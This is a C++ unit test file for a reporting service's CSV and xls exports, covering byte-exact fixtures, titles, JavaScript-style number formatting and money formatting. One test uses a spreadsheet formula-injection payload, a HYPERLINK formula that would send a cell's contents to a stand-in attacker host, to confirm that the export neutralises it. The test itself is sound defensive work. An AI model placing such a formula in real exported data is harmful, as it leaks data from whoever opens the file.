// The service's report exports against the page's own bytes for the shared
// fixture (tests/shared/report_exports, written from the page's exports).

#include "server/reports/report_export.h"

#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>
#include <sstream>

#include "server/reports/page_text.h"
#include "server/reports/report_title.h"
#include "server/reports/spreadsheet_cell.h"
#include "support/test_paths.h"

namespace tw {
namespace {

using Json = nlohmann::ordered_json;

// Reads a fixture file in binary mode, so CSV line endings and workbook bytes compare exactly; a
// file that cannot be opened streams nothing and comes back as an empty string, which makes the
// comparison fail instead of throwing.
std::string shared_file(const std::string& name) {
  std::ifstream in(tw::test::source_tree() / "tests/shared/report_exports" / name,
                   std::ios::binary);
  std::ostringstream bytes;
  bytes << in.rdbuf();
  return bytes.str();
}

TEST(ReportExport, CsvAndWorkbooksAreThePagesBytes) {
  const Json record = Json::parse(shared_file("record.json"));
  // The CSV is compared byte for byte, with no language argument, while the xls export takes a
  // language, so each language has its own expected file.
  EXPECT_EQ(report_csv(record), shared_file("billing.csv"));
  EXPECT_EQ(report_xls(record, "zh"), shared_file("billing.zh.xls"));
  EXPECT_EQ(report_xls(record, "en"), shared_file("billing.en.xls"));
}

TEST(ReportExport, TitlesAndFileNamesAreThePages) {
  const Json cases = Json::parse(shared_file("titles.json"));
  // The title cases must match labels.json one for one, so a label added on one side without a
  // title case fails here before the loop runs.
  ASSERT_EQ(cases.size(), Json::parse(shared_file("labels.json")).size());
  for (const auto& c : cases) {
    // Each failure inside the loop prints the summary it came from, naming the case that broke.
    SCOPED_TRACE(c["summary"].dump());
    EXPECT_EQ(report_title(c["summary"], "zh"), c["zh"]);
    EXPECT_EQ(report_title(c["summary"], "en"), c["en"]);
    // The record holds nothing but the summary, which shows that the file names need only the
    // summary.
    const Json record = {{"summary", c["summary"]}};
    EXPECT_EQ(report_file_name(record, ".csv"), c["csv"]);
    EXPECT_EQ(report_file_name(record, ".xls"), c["xls"]);
  }
}

TEST(ReportExport, NumbersAreWrittenAsJavaScriptWritesThem) {
  // The cases follow JavaScript's number-to-string rules: exponent form below 1e-6 and from 1e21
  // up, plain digits in between, shortest round-trip digits (0.1 + 0.2), and "0" for negative
  // zero.
  const std::pair<double, const char*> cases[] = {
      {5.0, "5"},      {-2.5, "-2.5"},           {0.1 + 0.2, "0.30000000000000004"},
      {1e-7, "1e-7"},  {1.5e-7, "1.5e-7"},       {0.000001, "0.000001"},
      {1e21, "1e+21"}, {1.25e21, "1.25e+21"},    {123456789012345680000.0, "123456789012345680000"},
      {-0.0, "0"},     {1234.5678, "1234.5678"},
  };
  for (const auto& [value, text] : cases) EXPECT_EQ(js_number_text(value), text) << value;
}

// The page's rule for exported cells, from the case table both sides share.
TEST(ReportExport, FormulaTextIsNeutralisedAndNumbersStayNumbers) {
  std::ifstream in(tw::test::source_tree() / "tests/shared/spreadsheet_cells.json");
  const Json cases = Json::parse(in);
  // An empty table would let the loop pass with nothing checked, so it is refused first.
  ASSERT_FALSE(cases.empty());
  for (const auto& c : cases) EXPECT_EQ(spreadsheet_text(c["value"]), c["cell"]) << c.dump();

  // Names that start with =, @ and + must be neutralised as cells, while a negative token total
  // must stay a number.
  const Json record = {{"summary",
                        {{"label", "2026-11"},
                         {"periodType", "monthly"},
                         {"workflows",
                          {{{"name", "=HYPERLINK(\"http://evil.invalid/?d=\"&A1,\"open\")"},
                            {"runs", 3},
                            {"tokens", {{"total", -4}}},
                            {"costEst", 0.5}}}},
                         {"byModel",
                          {{{"model", "@model"},
                            {"providerKey", "+p"},
                            {"tokens", {{"total", 9}}},
                            {"costEst", 1}}}}}}};
  const std::string csv = report_csv(record);
  // In the CSV the formula gains a leading apostrophe and its inner quotes are doubled, while the
  // run count stays a plain "3".
  EXPECT_NE(csv.find(R"x("'=HYPERLINK(""http://evil.invalid/?d=""&A1,""open"")","3")x"),
            std::string::npos)
      << csv;
  // A costEst of 1 is written with four decimals, as "1.0000".
  EXPECT_NE(csv.find(R"("'@model","'+p","9","1.0000")"), std::string::npos) << csv;
  const std::string xls = report_xls(record, "en");
  // In the xls the apostrophe appears as the &#39; entity, and -4 is left bare even though it
  // starts with a minus sign.
  EXPECT_NE(xls.find("<td>&#39;=HYPERLINK("), std::string::npos) << xls;
  EXPECT_NE(xls.find("<td>-4</td>"), std::string::npos) << xls;
}

TEST(ReportExport, ARecordWithoutFiguresStillExports) {
  // Only the label and the period type are given: missing figures become empty fields, the two gap
  // counts become "0", and both table headers remain with no rows.
  const Json record = {{"summary", {{"label", "7d-2026-12-13"}, {"periodType", "rolling"}}}};
  EXPECT_EQ(report_csv(record),
            "\"period\",\"7d-2026-12-13\"\n\"range_start\",\"\"\n\"range_end\",\"\"\n"
            "\"total_runs\",\"\"\n\"total_tokens\",\"\"\n\"total_cost_est_usd\",\"\"\n"
            "\"exact\",\"\"\n\"unread_runs\",\"0\"\n\"unpriced_tokens\",\"0\"\n\"note\",\"\"\n"
            "\"price_table\",\"\"\n\n"
            "\"workflow\",\"runs\",\"tokens_total\",\"tokens_prompt\",\"tokens_completion\","
            "\"cost_est_usd\"\n\n"
            "\"model\",\"provider\",\"tokens_total\",\"cost_est_usd\",\"agents\",\"workflows\"");
  // The rolling label becomes the "Last 7 days" heading, and each missing figure leaves a gap
  // between its separators.
  EXPECT_NE(report_xls(record, "en")
                .find("<h2>Last 7 days</h2><p> ~  · Runs  · Tokens  · Est. $</p><p>Exact  · "
                      "Unread runs 0 · Unpriced tokens 0 · Price table </p><p></p><h3>"),
            std::string::npos);
}

TEST(ReportExport, MoneyAndProvidersAreWrittenAsThePageWritesThem) {
  // Each entry under "money" and "providers" is an [input, expected text] pair.
  const Json cases = Json::parse(shared_file("export_values.json"));
  for (const auto& c : cases["money"]) EXPECT_EQ(export_money(c[0]), c[1]) << c[0];
  for (const auto& c : cases["providers"]) EXPECT_EQ(export_provider_label(c[0]), c[1]) << c[0];
}

}  // namespace
}  // namespace tw
